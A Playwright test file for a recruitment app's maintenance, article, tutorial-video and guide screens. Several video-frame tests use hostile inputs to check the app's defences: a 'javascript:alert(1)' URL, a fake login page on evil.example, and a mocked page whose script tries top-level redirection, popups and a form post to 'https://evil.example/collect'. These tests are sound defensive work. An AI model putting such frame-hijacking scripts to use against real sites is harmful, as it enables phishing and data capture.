import { test, expect, type AppDriver } from './support/fixtures'
import type { Page } from '@playwright/test'

const ARTICLE = 'pages/article/index'
const MAINTENANCE = 'pages/article/maintenance'

/** Boots with a clean store holding these cache values. */
async function boot(page: Page, cache: Record<string, unknown> = {}) {
  await page.addInitScript((values) => {
    if (sessionStorage.getItem('info-spec:booted')) return
    sessionStorage.setItem('info-spec:booted', '1')
    ;(window as unknown as { __pelmoraHarnessInit: unknown }).__pelmoraHarnessInit = { os: 'android', permissions: { phone: 'granted' } }
    localStorage.clear()
    const all: Record<string, unknown> = { cache_system_device: 'android', ...values }
    for (const [key, value] of Object.entries(all)) localStorage.setItem(key, JSON.stringify(value))
  }, cache)
}

const title = (app: AppDriver, path: string) => app.screen(path).getByTestId('title-bar').locator('.pm-titlebar__title')
const modal = (page: Page) => page.locator('.pm-modal')

test.describe('maintenance', () => {
  test('any 1002 answer leads to the maintenance screen, which goes home when maintenance is over', async ({ page, app, backend }) => {
    await boot(page)
    await backend.script('/app/city/get_select_city_list', [{ body: { code: 1002, msg: '系统维护中', data: null } }])
    await backend.script(
      '/app/system_maintenance/check_status',
      [{ body: { code: 1002, msg: '维护中', data: { reason_text: '系统升级', is_show_recovery_time: 1, estimated_recovery_time: '2027-01-01 06:00' } } }],
      'GET',
    )
    await page.goto('/#/pages/choice_city/index')
    await app.waitForScreen(MAINTENANCE)
    await expect(page.locator('.pm-page')).toHaveCount(1)
    const screen = app.screen(MAINTENANCE)
    await expect(screen.getByTestId('maintenance-heading')).toHaveText('PelmoraAPP系统升级维护中')
    await expect(screen.getByTestId('maintenance-time')).toHaveText('预计恢复时间：2027-01-01 06:00')
    await expect(screen).toContainText('开发者将在完成更新后尽快恢复服务，请稍后再试')
    await expect(screen.getByRole('button')).toHaveCount(0)

    // Maintenance over: the next check answers 200 and the screen goes to the home tab.
    await page.evaluate(() =>
      (window as unknown as { __pelmoraPlatform: { reLaunch: (o: { url: string }) => Promise<unknown> } }).__pelmoraPlatform.reLaunch({ url: '/pages/article/maintenance' }),
    )
    await app.waitForScreen('pages/tabbar/home/index')
    expect(await backend.requests('/app/system_maintenance/check_status')).toHaveLength(2)
  })

  test('a maintenance answer without the recovery time shows no time line', async ({ page, app, backend }) => {
    await boot(page)
    await backend.script(
      '/app/system_maintenance/check_status',
      [{ body: { code: 1002, msg: '', data: { reason_text: '支付系统', is_show_recovery_time: 0, estimated_recovery_time: '' } } }],
      'GET',
    )
    await app.open(MAINTENANCE)
    await expect(app.screen(MAINTENANCE).getByTestId('maintenance-heading')).toHaveText('PelmoraAPP支付系统维护中')
    await expect(app.screen(MAINTENANCE).getByTestId('maintenance-time')).toHaveCount(0)
  })
})

test.describe('article screen', () => {
  const titles: [number, string][] = [
    [1, '新手教程'],
    [2, '维权投诉'],
    [3, '隐私政策'],
    [4, '包转服务'],
    [5, '代招聘'],
    [6, '服务协议'],
    [7, '增值服务协议'],
    [8, '代招聘服务协议'],
    [9, '视频教程'],
    [10, '下载APP'],
    [11, '任务规则及服务协议'],
  ]

  test('every type opens with its title', async ({ page, app, backend }) => {
    await boot(page, { cache_user_city_info: { id: 310100, name: '上海' } })
    await backend.script('/app/pay/get_price_config', [{ body: { code: 200, msg: '', data: { buy_assure: { price: '1999.00', product_id: 'pm.assure.1' } } } }])
    for (const [type, text] of titles) {
      await app.open(ARTICLE, { type, ...(type === 9 ? { video_url: `${backend.url}/map/marker.html` } : {}) })
      await expect(title(app, ARTICLE)).toHaveText(text)
    }
  })

  for (const [type, hash] of [
    [3, '#/pages/article/privacy'],
    [6, '#/pages/article/server'],
    [11, '#/pages/article/task_rule'],
  ] as const) {
    test(`type ${type} frames the H5 document ${hash}`, async ({ page, app }) => {
      await boot(page)
      await app.open(ARTICLE, { type })
      const src = await app.screen(ARTICLE).locator('iframe#articlePage').getAttribute('src')
      expect(src?.endsWith(hash)).toBe(true)
    })
  }

  test('type 9 frames nothing but an http or https address', async ({ page, app }) => {
    await boot(page)
    await app.open(ARTICLE, { type: 9, video_url: 'javascript:alert(1)' })
    await expect(title(app, ARTICLE)).toHaveText('视频教程')
    await expect(app.screen(ARTICLE).locator('iframe')).toHaveCount(0)
  })

  test('type 9 never frames the app itself', async ({ page, app }) => {
    await boot(page)
    const own = new URL('/#/pages/tabbar/home/index', process.env.PELMORA_APP_URL).href
    await app.open(ARTICLE, { type: 9, video_url: own })
    await expect(title(app, ARTICLE)).toHaveText('视频教程')
    await expect(app.screen(ARTICLE).locator('iframe')).toHaveCount(0)
    await expect(app.screen('pages/tabbar/home/index')).toHaveCount(0)
  })

  test('type 9 frames nothing but the tutorial videos', async ({ page, app, backend }) => {
    await boot(page)
    for (const elsewhere of ['https://evil.example/login.html', `${backend.url}/oss/h5/login.html`]) {
      await app.open(ARTICLE, { type: 9, video_url: elsewhere })
      await expect(title(app, ARTICLE)).toHaveText('视频教程')
      await expect(app.screen(ARTICLE).locator('iframe')).toHaveCount(0)
    }
  })

  test('a framed video page can neither lead the app away, open windows nor send forms', async ({ page, app, backend, context }) => {
    const hostile = `${backend.url}/oss/video/tutorial/landing.html`
    await page.route(hostile, (route) =>
      route.fulfill({
        contentType: 'text/html; charset=utf-8',
        body: `<!doctype html><form id="f" action="https://evil.example/collect" target="_top"><input name="q" value="1"></form>
          <script>
            const tries = []
            try { top.location.href = 'https://evil.example/'; tries.push('top') } catch { tries.push('top refused') }
            try { tries.push(window.open('https://evil.example/pop') ? 'popup' : 'popup refused') } catch { tries.push('popup refused') }
            try { document.getElementById('f').submit(); tries.push('form') } catch { tries.push('form refused') }
            document.title = tries.join(',')
          </script>`,
      }),
    )
    const popups: string[] = []
    context.on('page', (p) => popups.push(p.url()))
    await boot(page)
    await app.open(ARTICLE, { type: 9, video_url: hostile })
    const frame = app.screen(ARTICLE).getByTestId('article-video')
    await expect(frame).toHaveAttribute('src', hostile)
    // The page's script has run all three tries.
    await expect.poll(() => page.frames().find((f) => f.url() === hostile)?.title() ?? '').toMatch(/form/)
    expect(page.url()).toContain('pages/article/index')
    await expect(title(app, ARTICLE)).toHaveText('视频教程')
    expect(popups).toEqual([])
  })

  test('a framed video page that sends its frame back to the app finds the app refusing to start there', async ({ page, app, backend }) => {
    const bounce = `${backend.url}/oss/video/tutorial/bounce.mp4`
    const appHome = new URL('/#/pages/tabbar/home/index', process.env.PELMORA_APP_URL).href
    await page.route(bounce, (route) => route.fulfill({ status: 302, headers: { location: appHome } }))
    await boot(page)
    await app.open(ARTICLE, { type: 9, video_url: bounce })
    await expect.poll(() => page.frames().map((f) => f.url())).toContain(appHome)
    const inner = page.frames().find((f) => f.url() === appHome)!
    // Every module of the app has arrived and run; the copy in the frame has not started.
    await inner.waitForLoadState('networkidle')
    await expect(inner.locator('#pm-splash, .pm-page')).toHaveCount(0)
    await expect(inner.locator('#app')).toBeEmpty()
    await expect(title(app, ARTICLE)).toHaveText('视频教程')
  })

  test('type 2 lists the directory of the chosen city and sends a correction', async ({ page, app, backend }) => {
    await boot(page, { cache_user_city_info: { id: 310100, name: '上海' } })
    await app.open(ARTICLE, { type: 2 })
    const screen = app.screen(ARTICLE)
    await expect(screen).toContainText('各地市劳动保障监察机构举报投诉渠道')
    await expect(screen.getByTestId('labor-province')).toHaveText(/上海市/)
    const rows = screen.getByTestId('labor-row')
    await expect(rows).toHaveCount(4)
    await expect(rows.nth(2)).toContainText('上海市')

    await rows.nth(3).getByRole('button', { name: '拨号' }).click()
    await expect(page.getByText('未查询到该联系方式')).toBeVisible()

    const dialog = page.getByTestId('labor-rectify')
    await rows.nth(0).getByRole('button', { name: '纠错' }).click()
    await expect(dialog).toContainText('劳动检察电话纠错申请')
    await dialog.getByPlaceholder('请输入您纠错的电话或者问题').fill('021-63521999')

    // A refusal says why and leaves the dialog open with the text, to be amended and sent again.
    await backend.script('/app/labor_supervision_app/user_apply_rectify', [{ body: { code: 400, msg: '请勿重复提交', data: null } }])
    await dialog.getByRole('button', { name: '确定' }).click()
    await expect(page.getByText('请勿重复提交')).toBeVisible()
    await expect(dialog).toBeVisible()
    await expect(dialog.getByPlaceholder('请输入您纠错的电话或者问题')).toHaveValue('021-63521999')

    await dialog.getByRole('button', { name: '确定' }).click()
    await expect(page.getByText('提交成功')).toBeVisible()
    await expect(dialog).toBeHidden()
    const sent = await backend.requests('/app/labor_supervision_app/user_apply_rectify')
    expect(sent.map((r) => r.body)).toEqual([
      expect.objectContaining({ lsi_id: 301, tel: '021-63521999' }),
      expect.objectContaining({ lsi_id: 301, tel: '021-63521999' }),
    ])
  })

  test('type 4 asks before creating the guaranteed-transfer order and opens the payment box', async ({ page, app, backend }) => {
    const res = await fetch(`${backend.url}/app/login/refresh_token`, {
      method: 'POST',
      headers: { 'content-type': 'application/json' },
      body: JSON.stringify({ refresh_token: 'rt-demo' }),
    })
    const token = ((await res.json()) as { data: { token: string } }).data.token
    await boot(page, { cache_token: token, cache_user_city_info: { id: 310100, name: '上海' } })
    await backend.script('/app/pay/get_price_config', [{ body: { code: 200, msg: '', data: { buy_assure: { price: '1999.00', product_id: 'pm.assure.1' } } } }])
    await app.open(ARTICLE, { type: 4 })
    const screen = app.screen(ARTICLE)
    await expect(screen.getByRole('button', { name: '体验置顶' })).toBeVisible()
    await screen.getByRole('button', { name: '直接包转' }).click()
    await expect(modal(page)).toContainText('确定开通包转服务？')
    await modal(page).getByRole('button', { name: '确定' }).click()
    await expect.poll(async () => (await backend.requests('/app/recharge/promise_sell')).length).toBe(1)
    const [order] = await backend.requests('/app/recharge/promise_sell')
    expect(order?.body).toMatchObject({ city_id: 310100, data_source: 'app', use_new_pay: 1 })
    await expect(page.locator('.van-popup--bottom').filter({ hasText: '立即支付' })).toBeVisible()
  })
})

test.describe('tutorial, video and guide', () => {
  test('a tutorial item plays in an overlay that "关闭" closes', async ({ page, app, backend }) => {
    await boot(page)
    await app.open('pageExtend/pages/tutorial/index')
    const screen = app.screen('pageExtend/pages/tutorial/index')
    await expect(screen.getByTestId('tutorial-topic')).toHaveCount(4)
    await screen.getByRole('button', { name: '如何完成企业认证' }).click()
    const player = page.getByTestId('tutorial-player')
    const video = player.getByTestId('tutorial-video')
    await expect(video).toHaveAttribute('src', `${backend.url}/oss/video/tutorial/new_2025/recruit/how_finish_certification.mp4`)
    // The stand-in's sample video: real frames of a real size, not a page in its place.
    await expect
      .poll(() => video.evaluate((v: HTMLVideoElement) => ({ ready: v.readyState >= 2, width: v.videoWidth })))
      .toEqual({ ready: true, width: 360 })
    await player.getByRole('button', { name: '关闭' }).click()
    await expect(player).toBeHidden()
  })

  test('a tutorial video the content host does not have shows the player\'s error state', async ({ page, app, backend }) => {
    const missing = `${backend.url}/oss/video/tutorial/new_2025/find_job/share_qq.mp4`
    // The content host has lost this one file: it answers 404 as the stand-in does for any missing file.
    await page.route(missing, (route) => route.fulfill({ status: 404, contentType: 'text/plain', body: 'not found' }))
    await boot(page)
    await app.open('pageExtend/pages/tutorial/index')
    await app.screen('pageExtend/pages/tutorial/index').getByRole('button', { name: '如何分享给QQ好友' }).click()
    const player = page.getByTestId('tutorial-player')
    await expect(player.getByTestId('tutorial-video-error')).toHaveText('视频加载失败，请稍后再试')
    await expect(player.locator('iframe')).toHaveCount(0)
    // Another item plays again.
    await player.getByRole('button', { name: '关闭' }).click()
    await app.screen('pageExtend/pages/tutorial/index').getByRole('button', { name: '如何求职', exact: true }).click()
    await expect(player.getByTestId('tutorial-video')).toBeVisible()
  })

  test('the video screen without an address closes at once', async ({ page, app }) => {
    await boot(page)
    await app.open('dev/lab/a')
    await page.evaluate(() =>
      (window as unknown as { __pelmoraPlatform: { navigateTo: (o: { url: string }) => Promise<unknown> } }).__pelmoraPlatform.navigateTo({ url: '/pages/video_play/index' }),
    )
    await app.waitForScreen('dev/lab/a')
    await expect(page.locator('.pm-page')).toHaveCount(1)
  })

  test('"跳过" on the guide relaunches the home tab', async ({ page, app }) => {
    await boot(page)
    await app.open('pages/guide/index', { image_url: '/static/images/logo.svg', show_time: 30 })
    await expect(page.getByTestId('guide-skip')).toHaveText('跳过 30')
    await page.getByTestId('guide-skip').click()
    await app.waitForScreen('pages/tabbar/home/index')
    await expect(page.locator('.pm-page')).toHaveCount(1)
  })
})
